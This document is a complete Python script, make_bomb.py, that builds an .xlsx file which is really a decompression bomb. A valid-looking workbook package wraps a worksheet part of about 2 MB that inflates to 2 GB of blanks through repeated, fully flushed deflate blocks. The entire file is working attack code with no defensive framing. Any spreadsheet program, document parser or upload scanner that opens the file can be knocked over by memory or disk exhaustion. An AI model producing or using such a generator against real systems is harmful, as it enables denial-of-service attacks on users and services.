#!/usr/bin/python3
"""make_bomb.py OUT.xlsx: a workbook whose sheet part inflates to 2 GB from about 2 MB.
The deflate stream is one block of blanks repeated (each block ends with a full flush, so
the copies are independent); the zip directory states the true size."""
import struct, sys, zlib

CHUNK = 1 << 20
TOTAL = 2 << 30
prefix = b'<worksheet xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><sheetData>'
rels = (b'<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">'
        b'<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="xl/workbook.xml"/></Relationships>')
workbook = (b'<workbook xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main" '
            b'xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships">'
            b'<sheets><sheet name="S" sheetId="1" r:id="rId1"/></sheets></workbook>')
wbrels = (b'<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">'
          b'<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet" Target="worksheets/sheet1.xml"/></Relationships>')

def bomb_entry():
    z = zlib.compressobj(9, zlib.DEFLATED, -15)
    data = z.compress(prefix) + z.flush(zlib.Z_FULL_FLUSH)
    crc = zlib.crc32(prefix)
    fill = b' ' * CHUNK
    block = z.compress(fill) + z.flush(zlib.Z_FULL_FLUSH)
    fill_crc_state = crc
    left = TOTAL - len(prefix)
    parts = [data]
    while left >= CHUNK:
        parts.append(block)
        fill_crc_state = zlib.crc32(fill, fill_crc_state)
        left -= CHUNK
    tail = b' ' * left
    parts.append(z.compress(tail) + z.flush(zlib.Z_FINISH))
    return b''.join(parts), zlib.crc32(tail, fill_crc_state), TOTAL

entries = [("_rels/.rels", 0, rels, zlib.crc32(rels), len(rels)),
           ("xl/workbook.xml", 0, workbook, zlib.crc32(workbook), len(workbook)),
           ("xl/_rels/workbook.xml.rels", 0, wbrels, zlib.crc32(wbrels), len(wbrels))]
d, c, n = bomb_entry()
entries.append(("xl/worksheets/sheet1.xml", 8, d, c, n))

out, central = bytearray(), bytearray()
for name, method, data, crc, size in entries:
    nb = name.encode()
    offset = len(out)
    out += struct.pack("<IHHHHHIIIHH", 0x04034b50, 20, 0, method, 0, 0, crc, len(data), size, len(nb), 0) + nb + data
    central += struct.pack("<IHHHHHHIIIHHHHHII", 0x02014b50, 20, 20, 0, method, 0, 0, crc, len(data), size,
                           len(nb), 0, 0, 0, 0, 0, offset) + nb
start = len(out)
out += central + struct.pack("<IHHHHIIH", 0x06054b50, 0, 0, len(entries), len(entries), len(central), start, 0)
open(sys.argv[1], "wb").write(out)
